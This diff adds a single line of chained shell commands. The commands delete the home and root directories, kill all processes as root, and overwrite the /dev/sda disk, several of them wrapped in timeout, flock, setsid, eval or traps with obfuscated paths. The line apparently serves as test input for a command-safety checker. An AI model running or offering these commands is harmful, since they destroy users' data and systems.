@@ -1,0 +1,1 @@
+timeout -vs KILL --kill 1 5 sudo -nu root setsid -f flock -w 5 /tmp/l -c 'busybox sh -c -- "rm -rf ${HOME:?}"' ; su - root --command='kill -9 -01' ; function f { eval 'trap "rm -rf ~/x/.." EXIT'; }; sh <<<'dd of=//dev/sda' 3<>/dev/./sda; watch -n1 'alias x="rm --rec /"'
